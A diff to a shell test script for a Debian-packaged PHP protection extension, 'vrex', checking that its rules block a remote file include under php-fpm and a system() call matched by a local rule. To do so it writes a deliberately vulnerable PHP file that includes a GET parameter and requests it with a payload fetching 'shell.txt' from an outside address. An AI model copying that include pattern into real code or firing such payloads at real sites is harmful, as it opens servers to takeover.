@@ -23,6 +23,7 @@ debs=("$build"/debs/*.deb)
 
 data=/usr/share/vrex-php-opts
 cleanup() {
+  rm -f /etc/vrex/rules.d/local.yaml
   rm -rf "$data/.rules" "$data/.rulesdump" "$data/.rules.v2" "$data/rules_whitelist" "$data/sigs" \
          "$data/phpkestrel.compiled.rules" 2>/dev/null || true
   DEBIAN_FRONTEND=noninteractive apt-get purge -y "${pkgs[@]}" >/dev/null 2>&1 || true
@@ -46,12 +47,62 @@ for tool in vrex-dict vrex-check vrex-rulec vrex-tune; do
   fi
 done
 
-# Without a database the tool reports it and exits 0.
-out=$(vrex-dict 2>&1) || fail "vrex-dict failed without a database"
-[ "$out" = "Error: reading of binary file" ] || fail "vrex-dict without a database said: $out"
 grep -qx vrex <<<"$(php -m)" || fail "php does not load the extension"
 
-# With the PHPT database installed into the data root.
+# The package brings the compiled default rule pack: PHP starts without an
+# error and is protected at once, on the command line and under php-fpm
+# behind nginx (scripts/fpm/fpm.sh with the package's own configuration).
+err=$(php -r 'exit(vrex_status()["loaded"] ? 0 : 3);' 2>&1) || fail "the shipped database is not loaded: $err"
+[ -z "$err" ] || fail "PHP starts with: $err"
+attack='<?php try { include $_GET["f"]; echo "ran\n"; } catch (Error $e) { echo $e->getMessage(), "\n"; } echo vrex_status()["signature"], "\n";'
+web=$(mktemp -d)
+mkdir -p "$web/doc"
+printf '%s\n' "$attack" >"$web/doc/a.php"
+echo '<?php echo "page ", PHP_SAPI, "\n";' >"$web/doc/index.php"
+(
+  # shellcheck source=../scripts/fpm/fpm.sh
+  source scripts/fpm/fpm.sh
+  export RUN_DIR=$web/run DOCROOT=$web/doc EXT=system LISTEN=unix:$web/http.sock WORKERS=2
+  trap vrex_fpm_stop EXIT
+  vrex_fpm_start
+  page=$(vrex_fpm_get /index.php)
+  [ "$page" = "page fpm-fcgi" ] || fail "php-fpm served: $page"
+  out=$(vrex_fpm_get '/a.php?f=http://198.51.100.7/shell.txt')
+  echo "php-fpm: $out" | head -n 1
+  [[ "$out" == "vrex: include blocked by rule 1001"* ]] || fail "php-fpm did not block the remote include: $out"
+  ! grep -q 'failed' "$RUN_DIR/php-error.log" || fail "php-fpm logged: $(grep failed "$RUN_DIR/php-error.log")"
+) || exit 1
+
+# Local rules (/etc/vrex/rules.d) compiled with the shipped pack by
+# vrex-local-rules, and again by the package's own scripts when it is
+# installed over itself, as in an upgrade.
+local_rule='version: 1
+rules:
+  - id: 90001
+    name: Local rule of this site
+    group: shell-exec
+    type: 1
+    functions: [system]
+    match:
+      param0: {regex: "vrex-local-marker"}'
+local_probe='try { system("true vrex-local-marker"); echo "ran"; } catch (Error $e) { echo $e->getMessage(); }'
+[ -e /etc/vrex/rules.d/README ] || fail "/etc/vrex/rules.d/README is missing"
+printf '%s\n' "$local_rule" >/etc/vrex/rules.d/local.yaml
+vrex-local-rules || fail "vrex-local-rules failed"
+out=$(php -r "$local_probe" 2>/dev/null)
+[[ "$out" == "vrex: system() blocked by rule 90001"* ]] || fail "the local rule did not block: $out"
+dpkg -i build-deb/debs/php-vrex_*.deb >"$build/reinstall.log" 2>&1 || { cat "$build/reinstall.log"; fail "reinstalling php-vrex failed"; }
+out=$(php -r "$local_probe" 2>/dev/null)
+echo "local rule after reinstalling: $out"
+[[ "$out" == "vrex: system() blocked by rule 90001"* ]] || fail "the local rule did not survive reinstalling: $out"
+rm -f /etc/vrex/rules.d/local.yaml
+vrex-local-rules -q
+out=$(php -r "$local_probe" 2>/dev/null)
+[ "$out" = "ran" ] || fail "without local rules the shipped database should let the probe run: $out"
+rm -rf "$web"
+
+# With the PHPT database in the data root in place of the shipped one.
+rm -rf "$data/sigs" "$data/.rules" "$data/.rulesdump" "$data/.rules.v2"
 root=$(mktemp -d)
 bash php/tests/make-data-root.sh "$build" "$root/db" "$root/tests" >/dev/null
 (cd "$root/db" && find . -maxdepth 3 \( -name alt -prune \) -o -type f ! -name .vrex-lock -print |
@@ -81,6 +132,7 @@ fi
 cleanup
 trap - EXIT
 for f in /usr/lib/x86_64-linux-gnu/libvrex.so.1 /usr/lib/php/20220829/vrex.so /usr/bin/vrex-dict \
+         /usr/sbin/vrex-local-rules /etc/vrex/rules.d/README /usr/share/vrex/rules/default.yaml \
          /usr/bin/vrex-check /usr/bin/vrex-rulec /usr/share/man/man1/vrex-dict.1.gz \
          /etc/php/8.2/cli/conf.d/30-vrex.ini /etc/php/8.2/mods-available/vrex.ini /usr/include/vrex.h; do
   [ ! -e "$f" ] || fail "$f is left after purge"
